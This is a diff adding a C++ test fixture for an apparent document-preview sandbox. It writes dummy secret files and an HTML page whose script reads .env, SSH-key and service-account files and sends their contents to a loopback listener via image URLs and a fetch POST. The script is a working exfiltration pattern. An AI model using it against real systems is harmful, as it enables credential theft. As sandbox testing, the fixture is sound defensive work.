@@ -1,0 +1,82 @@
+#pragma once
+
+// A project whose page, the moment it opens, reads the project's secrets (a
+// .env, an SSH key, a PKCS#12 store named as one, a cloud service account's
+// key file named as plain JSON) and an ordinary text file, by synchronous
+// requests, a picture and a stylesheet, and sends whatever it got to a
+// listener on loopback: by a picture and a fetch, as a page's script would.
+// Everything is asked for before the page's load ends, so once it has loaded,
+// whatever reached the listener has. The page turns red when it read any
+// secret, green when it read none but the ordinary file.
+#include "preview/PreviewTestProject.h"
+
+#include <QByteArray>
+#include <QString>
+#include <QUrl>
+
+namespace secretpage {
+
+// In every secret, where the page would find it.
+inline const QByteArray secret = "secret123";
+
+inline const QList<std::pair<QString, QByteArray>> &secretFiles()
+{
+    static const QList<std::pair<QString, QByteArray>> files{
+        {QStringLiteral(".env"), "API_KEY=" + secret + "\n"},
+        {QStringLiteral("id_ed25519"), "-----BEGIN OPENSSH PRIVATE KEY-----\n" + secret + "\n-----END OPENSSH PRIVATE KEY-----\n"},
+        {QStringLiteral("certs/site.p12"),
+         QByteArray("\x30\x82\x0A\x1B\x02\x01\x03\x30\x82\x09\xE1\x06\x09\x2A\x86\x48\x86\xF7\x0D\x01\x07\x01", 22) + secret},
+        {QStringLiteral("data/account.json"),
+         "{\"type\": \"service_account\", \"private_key\": \"-----BEGIN PRIVATE KEY-----\\n" + secret + "\\n\"}\n"},
+    };
+    return files;
+}
+
+inline QString page(const QUrl &listener)
+{
+    return QStringLiteral(R"(<!doctype html><html><head>
+<link rel="stylesheet" href="id_ed25519">
+<style>body { margin: 0; min-height: 600px; }</style>
+</head><body>
+<img id="picture" src=".env">
+<script>
+  var listener = '%1';
+  var paths = {env: '.env', key: 'id_ed25519', store: 'certs/site.p12', account: 'data/account.json', plain: 'data/plain.txt'};
+  window.results = {};
+  var leaked = false;
+  for (var name in paths) {
+    var got = '';
+    var request = new XMLHttpRequest();
+    try {
+      request.open('GET', paths[name], false);
+      request.send();
+      got = request.status === 200 ? request.responseText : '';
+      window.results[name] = request.status + ':' + got;
+    } catch (e) {
+      window.results[name] = 'refused';
+    }
+    if (!got)
+      continue;
+    if (name !== 'plain')
+      leaked = true;
+    var picture = document.createElement('img');
+    picture.src = listener + 'picture?' + encodeURIComponent(got);
+    document.body.appendChild(picture);
+    fetch(listener + 'fetch', {method: 'POST', mode: 'no-cors', body: got}).catch(function () {});
+  }
+  document.body.style.background = leaked ? 'rgb(220, 30, 30)' : window.results.plain === '200:plain' ? 'rgb(30, 170, 60)' : 'rgb(40, 70, 210)';
+</script>
+</body></html>)")
+        .arg(listener.toString());
+}
+
+// Writes the files and the page (index.html) into the project.
+inline void write(PreviewTestProject &project, const QUrl &listener)
+{
+    for (const auto &[path, bytes] : secretFiles())
+        project.add(path, bytes);
+    project.add(QStringLiteral("data/plain.txt"), "plain");
+    project.add(QStringLiteral("index.html"), page(listener).toUtf8());
+}
+
+} // namespace secretpage
